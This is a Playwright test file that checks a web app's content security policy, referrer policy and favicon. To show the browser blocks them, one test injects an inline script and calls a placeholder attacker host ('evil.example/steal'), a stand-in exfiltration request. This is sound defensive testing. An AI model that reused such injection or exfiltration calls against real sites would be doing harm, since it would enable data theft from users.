/*
 * Checks the served page at two levels: the policy text written in its meta tags, and the
 * browser's actual refusal of code and connections that the policy does not allow. The second test
 * bypasses the page and requests the icon over HTTP directly.
 */
import { expect, test } from "./fixtures";

// The app's page as built: its content security policy and referrer policy, and its icon.

test("the built page runs its own scripts only and names its policy", async ({ page }) => {
  await page.goto("/");
  await expect(page.getByRole("main", { name: "启动页" })).toBeVisible();
  const policy =
    (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content")) ?? "";
  // The space after the name keeps "script-src" from matching a "script-src-elem" part. A missing
  // directive gives undefined, which fails the assertions below.
  const directive = (name: string) =>
    policy
      .split(";")
      .map((part) => part.trim())
      .find((part) => part.startsWith(`${name} `));
  expect(directive("script-src")).toBe("script-src 'self'");
  expect(directive("connect-src")).toContain("'self'");
  expect(directive("frame-src")).toContain("https:");
  expect(directive("object-src")).toBe("object-src 'none'");
  await expect(page.locator('meta[name="referrer"]')).toHaveAttribute(
    "content",
    "strict-origin-when-cross-origin",
  );

  // An injected inline script is refused, and a connection to another host too.
  const outcome = await page.evaluate(async () => {
    const violations: string[] = [];
    document.addEventListener("securitypolicyviolation", (event) => violations.push(event.violatedDirective));
    const script = document.createElement("script");
    script.textContent = "window.__injected = true";
    document.head.append(script);
    let fetched = true;
    try {
      await fetch("https://evil.example/steal");
    } catch {
      fetched = false;
    }
    // Violation events are dispatched asynchronously, so returning at once could miss one.
    await new Promise((resolve) => setTimeout(resolve, 50));
    return { injected: "__injected" in window, fetched, violations };
  });
  expect(outcome.injected).toBe(false);
  expect(outcome.fetched).toBe(false);
  // The browser reports a blocked script element as script-src-elem even when script-src supplied
  // the rule. Order and further violations do not matter here.
  expect(outcome.violations).toEqual(expect.arrayContaining(["script-src-elem", "connect-src"]));
});

test("the page has its icon", async ({ request }) => {
  const icon = await request.get("/favicon.ico");
  expect(icon.status()).toBe(200);
  expect(icon.headers()["content-type"]).toBe("image/x-icon");
  // Checking the opening bytes catches another file served under the icon's type.
  expect((await icon.body()).subarray(0, 4)).toEqual(Buffer.from([0, 0, 1, 0]));
});
